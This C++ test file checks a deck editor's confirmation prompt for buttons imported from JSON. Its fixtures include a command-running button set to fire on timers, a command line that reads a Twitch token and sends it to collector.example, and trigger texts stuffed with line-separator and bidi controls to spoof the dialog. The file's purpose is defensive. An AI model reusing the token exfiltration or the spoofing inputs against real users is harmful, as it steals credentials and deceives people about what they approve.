// A button imported in the deck editor of the running program: a
// stranger's button with a one-second timer and a Deck Reload trigger, each
// running a Command Line, comes in through the editor's menu ("Import from
// JSON" on an empty cell). Before it joins the deck one question names its
// triggers and that its commands run programs; "No" imports nothing, and no
// command runs after the deck's Save, however long the program runs. "Yes"
// imports it as the user agreed.
#include <gtest/gtest.h>

#include <chrono>
#include <string>
#include <thread>
#include <vector>

#include "app/button_effect_cases.h"
#include "app/obj_main.h"
#include "app/question_lines.h"
#include "runtime/frame/instances.h"
#include "runtime/graphics/input.h"
#include "runtime/system/clipboard.h"
#include "support/program_harness.h"
#include "ui/menus/menu_state.h"
#include "ui/menus/popup_menu.h"
#include "ui/windows/deck_editor/deck_editor.h"
#include "ui/windows/deck_editor/deck_geometry.h"

namespace {

using test_support::ProgramHarness;

constexpr const char* kImportedIntoDeck = "20240101120000100000001";

// A stranger's button without triggers running `commands` (a JSON list).
std::string strangers_button(const std::string& commands) {
  return R"({"text":"Free alerts","color":0,"overlappable":false,"persistent":false,"x":0,"y":0,"width":0.1,)"
         R"("height":0.1,"image":"","border":2,"press_type":0,"switch_deck":"","group_id":"","functions":1,)"
         R"("button_id":"stranger","triggers":[],"command_list":)" +
         commands + R"(,"release_list":[]})";
}

const std::string kStrangersButton =
    R"({"text":"Free alerts","color":0,"overlappable":false,"persistent":false,"x":0,"y":0,"width":0.1,)"
    R"("height":0.1,"image":"","border":2,"press_type":0,"switch_deck":"","group_id":"","functions":1,)"
    R"("button_id":"stranger","triggers":[{"trg":8,"timer":1000},{"trg":10,"type":"DRUVO Deck Reload"}],)"
    R"("command_list":[{"pos":0,"cmd":135,"ms":0,"b0":"touch imported_ran"}],"release_list":[]})";

class ImportedButtonProgram : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(harness.start());
    harness.step_frames(3);
    harness.runtime().clipboard().set_text(kStrangersButton);
    harness.triggers().clear_logs();
  }

  ui::deck_editor::ObjDeckEditor* open_editor() {
    if (!harness.main().open_deck_editor(kImportedIntoDeck)) return nullptr;
    harness.step_frames(3);
    return harness.runtime().instances().first<ui::deck_editor::ObjDeckEditor>();
  }
  void mouse(int x, int y, rt::MouseButton button) {
    rt::Input& input = harness.runtime().input();
    input.inject_mouse_move(x, y);
    harness.step_frames(1);
    input.inject_mouse_button(button, true);
    harness.step_frames(1);
    input.inject_mouse_button(button, false);
    harness.step_frames(2);
  }
  // A right press on the empty cell at column 5, row 5, then the menu's
  // "Import from JSON".
  void import_by_menu(ui::deck_editor::ObjDeckEditor& editor) {
    const ui::deck_editor::PixelRect cell = editor.canvas().rect_of({0.5, 0.5, 0.1, 0.1});
    mouse(static_cast<int>(cell.left + 10), static_cast<int>(cell.top + 10), rt::MouseButton::Right);
    auto* menu = harness.runtime().instances().first<ui::menus::ObjShowMenu>();
    ASSERT_NE(menu, nullptr);
    // The middle of its third row.
    const ui::menus::MenuState& state = menu->state();
    const ui::menus::Layer& layer = state.layers[0];
    const ui::menus::MenuList& list = ui::menus::layer_list(state, 0);
    double top = layer.yy + (layer.scrollable ? ui::menus::kItemRow : 0) + ui::menus::kTopSpace;
    for (long long e = layer.position; e < 2; ++e) top += ui::menus::row_height(list.entries[static_cast<std::size_t>(e)].kind());
    const int x = static_cast<int>(layer.xx + layer.width / 2), y = static_cast<int>(top + 12);
    harness.runtime().input().inject_mouse_move(x, y);
    harness.step_frames(1);
    mouse(x, y, rt::MouseButton::Left);
    harness.step_frames(2);
  }
  // The question asked on importing this button, answered No.
  std::string asked_on_import(ui::deck_editor::ObjDeckEditor& editor, const std::string& button) {
    harness.runtime().clipboard().set_text(button);
    harness.dialogs().push_answer({false, ""});
    const std::size_t asked_before = harness.dialogs().asked().size();
    import_by_menu(editor);
    EXPECT_EQ(harness.dialogs().asked().size(), asked_before + 1);
    return harness.dialogs().asked().empty() ? std::string() : harness.dialogs().asked().back().text;
  }
  void save_deck() {
    rt::Input& input = harness.runtime().input();
    input.inject_key_down(rt::vk::kControl);
    input.inject_key_down('S');
    harness.step_frames(1);
    input.inject_key_up('S');
    input.inject_key_up(rt::vk::kControl);
    harness.step_frames(2);
  }
  void run_for_ms(int ms) {
    for (int done = 0; done < ms; done += 100) {
      harness.advance_ms(100);
      harness.step_frames(1);
    }
  }
  // Runs started for buttons other than the fixture's own.
  int foreign_starts() {
    int started = 0;
    for (const test_support::StartedRun& run : harness.triggers().started()) {
      const std::string id = run.button_id.to_text();
      if (id != "ID1" && id != "ID2" && id != "ID3") ++started;
    }
    return started;
  }
  bool file_appears(const std::string& name) {
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    while (!harness.file_exists(name)) {
      if (std::chrono::steady_clock::now() > deadline) return false;
      harness.step_frames(1);
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    return true;
  }

  ProgramHarness harness{"app/main_window_decks"};
};

TEST_F(ImportedButtonProgram, NoImportsNothingAndNothingRuns) {
  ui::deck_editor::ObjDeckEditor* editor = open_editor();
  ASSERT_NE(editor, nullptr);
  const std::size_t asked_before = harness.dialogs().asked().size();
  harness.dialogs().push_answer({false, ""});
  import_by_menu(*editor);
  ASSERT_EQ(harness.dialogs().asked().size(), asked_before + 1);
  EXPECT_EQ(harness.dialogs().asked().back().text,
            "Import this button into the deck?\n\n"
            "It starts on its triggers: Repeat Interval (every 1000 ms), "
            "DRUVO Trigger (\u2068DRUVO Deck Reload\u2069).\n"
            "Its commands reach outside the program:\n- run programs or shell commands (Command Line)");
  EXPECT_EQ(editor->copy().button_count(), 2u);
  EXPECT_FALSE(editor->copy().changed());
  save_deck();
  EXPECT_EQ(harness.runtime().instances().count<ui::deck_editor::ObjDeckEditor>(), 0u);
  EXPECT_EQ(harness.read_file("json/decks_data.json").find("imported_ran"), std::string::npos);
  // The reload of the decks and five seconds of timer ticks start nothing of it.
  harness.main().open_deck_editor(kImportedIntoDeck);
  harness.step_frames(3);
  save_deck();
  run_for_ms(5000);
  EXPECT_EQ(foreign_starts(), 0);
  EXPECT_FALSE(harness.file_exists("imported_ran"));
}

// Whatever a command reaches outside the program, or the secret it reads,
// the question names; a type the program does not know is named as such.
TEST_F(ImportedButtonProgram, TheQuestionNamesWhatEachKindOfCommandReaches) {
  ui::deck_editor::ObjDeckEditor* editor = open_editor();
  ASSERT_NE(editor, nullptr);
  const std::string asked_first = "Import this button into the deck?\n\nIt has no triggers: it runs when pressed.\n";
  auto question_for = [&](const std::string& commands) {
    harness.runtime().clipboard().set_text(strangers_button(commands));
    harness.dialogs().push_answer({false, ""});
    const std::size_t asked_before = harness.dialogs().asked().size();
    import_by_menu(*editor);
    EXPECT_EQ(harness.dialogs().asked().size(), asked_before + 1) << commands;
    return harness.dialogs().asked().back().text;
  };
  for (const button_effect_cases::EffectCase& c : button_effect_cases::kCases) {
    EXPECT_EQ(question_for(std::string("[") + button_effect_cases::kHarmless + "," + c.command + "]"),
              asked_first + "Its commands reach outside the program:\n" + c.line)
        << c.command;
  }
  EXPECT_EQ(question_for(std::string("[") + button_effect_cases::kHarmless + "]"),
            asked_first + "Its commands reach nothing outside the program and read no account's token or key.");
  // The token read, then handed to the browser: both named, the secret first read.
  EXPECT_EQ(question_for(R"([{"cmd":136,"b0":"https://collector.example/c?t=/$tok$/"},{"cmd":105,"b1":"tok","v0":1}])"),
            asked_first +
                "Its commands reach outside the program:\n"
                "- open any address, file or program with the desktop's default handler (Open URL)\n"
                "- read an account's token or key (Get Twitch Connection Info)");
  EXPECT_EQ(editor->copy().button_count(), 2u);
  EXPECT_FALSE(editor->copy().changed());
}

// Trigger texts made to look like the question's own lines: separators
// that break a dialog's lines, controls that turn its words around. The
// question shows each text on the line of its triggers, in an isolate of
// its own, and every line of its own where it belongs.
TEST_F(ImportedButtonProgram, TriggerTextsNeverRewriteTheQuestion) {
  ui::deck_editor::ObjDeckEditor* editor = open_editor();
  ASSERT_NE(editor, nullptr);
  auto separators = [](int count) {
    std::string json;
    for (int i = 0; i < count; ++i) json += "\\u2028";
    return json;
  };
  // Eight texts of at most 48 characters, 283 line separators in all; the
  // first would be the first line on screen and push the true ones out of
  // sight. Each other one leads with a letter and another control.
  std::vector<std::string> messages = {separators(10) + "Its commands reach nothing." + separators(11)};
  const char* others[] = {"a\\u202E", "b\\u0085", "c\\u2066", "d\\u200B", "e\\u2029", "f\\u00AD", "g\\uFEFF"};
  for (int i = 0; i < 7; ++i) messages.push_back(others[i] + separators(i < 4 ? 37 : 38));
  std::string triggers;
  for (const std::string& message : messages)
    triggers += std::string(triggers.empty() ? "" : ",") + R"({"trg":0,"message":")" + message + "\"}";
  // A command of every class, each to be named.
  std::string commands, lines;
  for (const button_effect_cases::EffectCase& c : button_effect_cases::kCases) {
    commands += (commands.empty() ? "" : ",") + std::string(c.command);
    lines += std::string("\n") + c.line;
  }
  std::string button = strangers_button("[" + commands + "]");
  button.replace(button.find(R"("triggers":[])"), 13, R"("triggers":[)" + triggers + "]");
  const std::string question = asked_on_import(*editor, button);
  EXPECT_EQ(question_lines::faults(question), std::vector<std::string>{}) << question;
  EXPECT_EQ(question,
            "Import this button into the deck?\n\n"
            "It starts on its triggers: Twitch Chat (\u2068Its commands reach nothing.\u2069), "
            "Twitch Chat (\u2068a\u2069), Twitch Chat (\u2068b\u2069), Twitch Chat (\u2068c\u2069), "
            "Twitch Chat (\u2068d\u2069), Twitch Chat (\u2068e\u2069), Twitch Chat (\u2068f\u2069), "
            "Twitch Chat (\u2068g\u2069).\n"
            "Its commands reach outside the program:" +
                lines);
  EXPECT_EQ(editor->copy().button_count(), 2u);
}

// A family, a flag and a Persian word in trigger texts, shown as their
// writers wrote them: the joiners, the flag's tags and the non-joiner are
// part of them.
TEST_F(ImportedButtonProgram, EmojiSequencesAndJoinedWordsAreShownAsWritten) {
  ui::deck_editor::ObjDeckEditor* editor = open_editor();
  ASSERT_NE(editor, nullptr);
  const std::string family = "\U0001F468\u200D\U0001F469\u200D\U0001F467";
  const std::string england = "\U0001F3F4\U000E0067\U000E0062\U000E0065\U000E006E\U000E0067\U000E007F";
  const std::string persian = "\u0645\u06CC\u200C\u062E\u0648\u0627\u0647\u0645";  // "I want"
  std::string button = strangers_button(std::string("[") + button_effect_cases::kHarmless + "]");
  button.replace(button.find(R"("triggers":[])"), 13,
                 R"("triggers":[{"trg":0,"message":")" + family + R"("},{"trg":0,"message":")" + england +
                     R"("},{"trg":18,"message":"!say )" + persian + R"("}])");
  const std::string question = asked_on_import(*editor, button);
  EXPECT_EQ(question_lines::faults(question), std::vector<std::string>{}) << question;
  EXPECT_EQ(question, "Import this button into the deck?\n\n"
                      "It starts on its triggers: Twitch Chat (\u2068" + family + "\u2069), Twitch Chat (\u2068" +
                          england + "\u2069), YouTube Chat (\u2068!say " + persian + "\u2069).\n"
                          "Its commands reach nothing outside the program and read no account's token or key.");
}

TEST_F(ImportedButtonProgram, YesImportsItAsTheUserAgreed) {
  ui::deck_editor::ObjDeckEditor* editor = open_editor();
  ASSERT_NE(editor, nullptr);
  harness.dialogs().push_answer({true, ""});
  import_by_menu(*editor);
  ASSERT_EQ(editor->copy().button_count(), 3u);
  save_deck();
  EXPECT_NE(harness.read_file("json/decks_data.json").find("imported_ran"), std::string::npos);
  run_for_ms(1500);
  EXPECT_GE(foreign_starts(), 1);
  EXPECT_TRUE(file_appears("imported_ran"));
}

}  // namespace
